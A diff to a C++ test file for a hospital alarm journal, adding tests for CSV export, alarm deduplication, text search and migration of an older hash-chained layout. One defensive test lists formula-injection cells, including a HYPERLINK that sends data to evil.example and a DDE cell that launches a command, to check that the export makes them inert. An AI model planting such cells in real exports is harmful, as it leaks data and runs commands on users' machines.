@@ -8,6 +8,7 @@
 #include "journal/JournalStatsRules.h"
 #include "journal/JournalWriter.h"
 
+#include <QFile>
 #include <QTemporaryDir>
 #include <gtest/gtest.h>
 
@@ -97,6 +98,33 @@ std::vector<QStringList> ReadCsv(const QByteArray &aBytes)
     return rows;
 }
 
+TEST(JournalCsv, CellsASpreadsheetWouldRunAsFormulasAreMadeInert)
+{
+    struct Case {
+        QString cell;
+        QString exported;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")", "'=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Klick\")"},
+        {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "'\r=1"},
+        {"-30", "-30"},     // a plain negative number stays a number
+        {"-1.5", "-1.5"},
+        {"Dé=saturation", "Dé=saturation"},
+        {"", ""},
+    };
+    for (const Case &c : cases) {
+        TAlarmHistoryRow row;
+        row.Description = c.cell;
+        const auto rows = ReadCsv(HistoryCsv({row}).mid(3));
+        ASSERT_EQ(rows.size(), 2u);
+        EXPECT_EQ(rows[1][3], c.exported) << c.cell.toStdString();
+    }
+}
+
 TEST(JournalCsv, StartsWithAByteOrderMarkAndRoundTripsAwkwardText)
 {
     TAlarmHistoryRow row;
@@ -126,9 +154,10 @@ protected:
     void SetUp() override
     {
         TJournal journal(TJournalOptions{path});
-        auto alarm = [&](const QString &aGuid, const QString &aBed, const QString &aSeverity, int aMinute) {
+        auto alarm = [&](const QString &aGuid, const QString &aBed, const QString &aSeverity, int aMinute,
+                         const QString &aDescription = "Désaturation ") {
             TJournalEvent e = JournalEvent(TJournalKind::AlarmReceived, night.addSecs(aMinute * 60));
-            e.Guid = aGuid, e.Bed = aBed, e.Severity = aSeverity, e.Description = "Désaturation " + aGuid;
+            e.Guid = aGuid, e.Bed = aBed, e.Severity = aSeverity, e.Description = aDescription + aGuid;
             e.Parameter = "SpO2", e.Value = "85", e.Device = "mon";
             journal.Record(e);
         };
@@ -145,7 +174,7 @@ protected:
         alarm("g2", "BED 7", "low", 60 * 24);
         follow(TJournalKind::TakenInCharge, "g2", 60 * 24, 90, "7002 Ben", "");
         follow(TJournalKind::AlarmPushedOut, "g2", 60 * 24 + 3, 0, "", "");
-        alarm("g3", "BED 9", "high", 60 * 24 + 10);
+        alarm("g3", "BED 9", "high", 60 * 24 + 10, "Überwachung gestört, Désaturation ");
         TJournalEvent help = JournalEvent(TJournalKind::HelpRaised, night.addSecs(120));
         help.Bed = "BED 9", help.Detail = JournalHelpKind::HelpMe;
         journal.Record(help);
@@ -204,6 +233,7 @@ TEST_F(JournalQueriesTest, HistoryFilters)
         {"severity", [](auto &f) { f.Severity = "high"; }, {"g3", "g1"}},
         {"text, any case, accents", [](auto &f) { f.Text = "DÉSATURATION G2"; }, {"g2"}},
         {"text in the bed", [](auto &f) { f.Text = "bed 9"; }, {"g3"}},
+        {"text, case of any script", [](auto &f) { f.Text = "überwachung GESTÖRT"; }, {"g3"}},
         {"from", [&](auto &f) { f.From = nextDay; }, {"g3", "g2"}},
         {"to", [&](auto &f) { f.To = nextDay; }, {"g1"}},
         {"limit", [](auto &f) { f.Limit = 1; }, {"g3"}},
@@ -238,6 +268,71 @@ TEST_F(JournalQueriesTest, StatisticsCountByBedDayAndSeverity)
     EXPECT_DOUBLE_EQ(stats.MinutesWithoutConnection, 10.0);
 }
 
+// A system alarm is shown, and journaled, by every tile; an alarm is listed
+// again after a reconnection or a restart. Each is one alarm, with its first
+// reception and its first taking in charge; each tile's rows stay.
+TEST(JournalOneAlarm, IsCountedOnceHoweverOftenItIsListed)
+{
+    QTemporaryDir dir;
+    const QString path = dir.filePath("j.sqlite");
+    const QDateTime t(QDate(2026, 3, 2), QTime(10, 0));
+    auto event = [&](TJournalKind aKind, const QString &aGuid, const QString &aBed, int aSecond) {
+        TJournalEvent e = JournalEvent(aKind, t.addSecs(aSecond));
+        e.Guid = aGuid, e.Bed = aBed, e.Severity = "technical", e.Description = "Système " + aGuid;
+        if (aKind == TJournalKind::TakenInCharge)
+            e.Actor = "7001 Anna";
+        return e;
+    };
+    {
+        TJournal journal(TJournalOptions{path});
+        for (const char *bed : {"BED 1", "BED 2", "BED 3"}) {
+            journal.Record(event(TJournalKind::AlarmReceived, "sys", bed, 0));
+            journal.Record(event(TJournalKind::AlarmPainted, "sys", bed, 0));
+        }
+        journal.Record(event(TJournalKind::AlarmReceived, "again", "BED 4", 10));
+        journal.Record(event(TJournalKind::TakenInCharge, "again", "BED 4", 40));
+        TJournalEvent relisted = event(TJournalKind::AlarmReceived, "again", "BED 4", 70); // after a reconnection
+        relisted.Detail = "repeat";
+        journal.Record(relisted);
+    }
+    {
+        TJournal restarted(TJournalOptions{path});
+        restarted.Record(event(TJournalKind::AlarmReceived, "again", "BED 4", 300));
+        restarted.Record(event(TJournalKind::TakenInCharge, "again", "BED 4", 310));
+    }
+    std::vector<TAlarmHistoryRow> history;
+    TJournalStatistics stats;
+    std::vector<TJournalRow> timeline;
+    TJournalVerification verified;
+    QString error;
+    ASSERT_TRUE(WithJournalReader(path, [&](QSqlDatabase &db) {
+        history = QueryAlarmHistory(db, {}, error);
+        stats = QueryJournalStatistics(db, {}, error);
+        timeline = QueryAlarmTimeline(db, "sys", error);
+        verified = VerifyJournal(db);
+    }, error));
+    ASSERT_TRUE(error.isEmpty()) << error.toStdString();
+    ASSERT_EQ(history.size(), 2u);
+    EXPECT_EQ(history[0].Guid, "again");
+    EXPECT_EQ(history[0].Received, t.addSecs(10));
+    EXPECT_EQ(history[0].SecondsToInCharge(), 30);
+    EXPECT_EQ(history[1].Guid, "sys");
+    EXPECT_EQ(history[1].Bed, "BED 1");
+    int alarms = 0;
+    for (const TBedResponse &bed : stats.Beds)
+        alarms += bed.Alarms;
+    EXPECT_EQ(alarms, 2);
+    EXPECT_EQ(stats.MedianSecondsToInCharge, 30.0);
+    std::vector<std::pair<TJournalKind, QString>> kinds;
+    for (const TJournalRow &row : timeline)
+        kinds.emplace_back(row.Event.Kind, row.Event.Bed);
+    EXPECT_EQ(kinds, (std::vector<std::pair<TJournalKind, QString>>{
+                         {TJournalKind::AlarmReceived, "BED 1"}, {TJournalKind::AlarmPainted, "BED 1"},
+                         {TJournalKind::AlarmListedAgain, "BED 2"}, {TJournalKind::AlarmPainted, "BED 2"},
+                         {TJournalKind::AlarmListedAgain, "BED 3"}, {TJournalKind::AlarmPainted, "BED 3"}}));
+    EXPECT_TRUE(verified.Whole()) << verified.Problems.join("; ").toStdString();
+}
+
 // The statistics read whole hours from the writer's summaries and the rest
 // from the rows; the rows alone (a text filter that every row matches) must
 // give the same figures for any range, also after the summaries are rebuilt.
@@ -269,6 +364,7 @@ protected:
         TChainHead head{0, JournalChainOrigin(), 0};
         QSqlError sqlError;
         ASSERT_TRUE(AppendJournalRows(file.Db(), head, events, sqlError)) << sqlError.text().toStdString();
+        written = events;
     }
 
     TJournalStatistics Statistics(const THistoryFilter &aFilter)
@@ -319,7 +415,38 @@ protected:
     QTemporaryDir dir;
     const QString path = dir.filePath("summary.sqlite");
     const QDateTime start{QDate(2026, 3, 1), QTime(22, 17, 0)};
+    std::vector<TJournalEvent> written;
 };
+
+QString Stored(const QString &aText) { return aText.isNull() ? QString("") : aText; }
+
+// aEvents as the version before wrote them: texts in the rows, the day outside the hash.
+void WriteOldLayout(const QString &aPath, const std::vector<TJournalEvent> &aEvents)
+{
+    TJournalFile file(aPath);
+    file.Exec(JournalVersion2EventsTable());
+    file.Exec("CREATE TABLE meta (key TEXT PRIMARY KEY, value BLOB)");
+    QByteArray previous = JournalChainOrigin();
+    QSqlQuery q(file.Db());
+    q.prepare("INSERT INTO events VALUES(?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)");
+    qint64 id = 0;
+    for (const TJournalEvent &e : aEvents) {
+        TJournalRow row{++id, JournalDay(e.StationTime), e, {}};
+        previous = JournalRowHash(previous, row, TChainRule::WithoutDay);
+        const QVariantList values{row.Id, e.StationTime.toMSecsSinceEpoch(), row.Day, JournalKindName(e.Kind),
+                                  Stored(e.ServerTime), Stored(e.Bed), Stored(e.Device), Stored(e.Parameter),
+                                  Stored(e.Value), Stored(e.Severity), Stored(e.Description), Stored(e.Guid),
+                                  Stored(e.Destination), Stored(e.Actor), Stored(e.Detail), previous};
+        for (int i = 0; i < values.size(); ++i)
+            q.bindValue(i, values[i]);
+        ASSERT_TRUE(q.exec()) << q.lastError().text().toStdString();
+    }
+    q.prepare("INSERT INTO meta VALUES('head_id', ?), ('head_hash', ?)");
+    q.addBindValue(id);
+    q.addBindValue(previous);
+    ASSERT_TRUE(q.exec());
+    file.Exec("PRAGMA user_version = 2");
+}
 
 TEST_F(JournalSummaryTest, WholeHoursFromTheSummariesCountAsTheRows)
 {
@@ -331,18 +458,43 @@ TEST_F(JournalSummaryTest, WholeHoursFromTheSummariesCountAsTheRows)
     EXPECT_EQ(*all.MedianSecondsToInCharge, 5.0); // 0.4 s ... 10.4 s, the first taking in charge, whole seconds
 }
 
-TEST_F(JournalSummaryTest, AFileWithoutSummariesGetsThemRebuilt)
+// Migrated, not started afresh: the rows keep their hashes and the rule they
+// were written by, the statistics are made again counting each alarm once
+// (the previous version journaled an alarm listed again as received again).
+TEST_F(JournalSummaryTest, AFileOfThePreviousLayoutIsBroughtUpCountsEachAlarmOnceAndStillVerifies)
 {
+    auto old = written;
+    TJournalEvent again = old.front(); // listed again after a reconnection, after it was taken in charge
+    again.StationTime = start.addSecs(120);
+    old.push_back(again);
+    ASSERT_TRUE(QFile::remove(path));
+    WriteOldLayout(path, old);
     {
         TJournalFile file(path);
-        file.Exec("DROP TABLE alarm_hours");
-        file.Exec("DROP TABLE answer_hours");
-        file.Exec("PRAGMA user_version = 1");
         QString error;
         ASSERT_EQ(EnsureJournalSchema(file.Db(), error), TSchemaOutcome::Ready) << error.toStdString();
+        const TJournalVerification verified = VerifyJournal(file.Db());
+        EXPECT_TRUE(verified.Whole()) << verified.Problems.join("; ").toStdString();
+        EXPECT_EQ(verified.Rows, qint64(old.size()));
+        EXPECT_TRUE(verified.Unchecked.join(' ').contains("before the day joined the hash"));
+        EXPECT_EQ(file.Rows().back().Event, again);
     }
     ExpectAllRangesAsRows();
     EXPECT_EQ(Statistics({}).Beds[0].Alarms, 20);
+    std::vector<TAlarmHistoryRow> history;
+    QString error;
+    WithJournalReader(path, [&](QSqlDatabase &db) { history = QueryAlarmHistory(db, {}, error); }, error);
+    ASSERT_EQ(history.size(), 60u);
+    EXPECT_EQ(history.back().Guid, "s0");
+    EXPECT_EQ(history.back().SecondsToInCharge(), 0);
+
+    // Their day is outside their hash, but must be the day of their time.
+    TJournalFile file(path);
+    file.Exec("DROP TRIGGER entries_append_only");
+    file.Exec("UPDATE entries SET day = day - 600 WHERE id = 3");
+    const auto broken = VerifyJournal(file.Db());
+    ASSERT_TRUE(broken.Break.has_value());
+    EXPECT_EQ(broken.Break->RowId, 3);
 }
 
 } // namespace
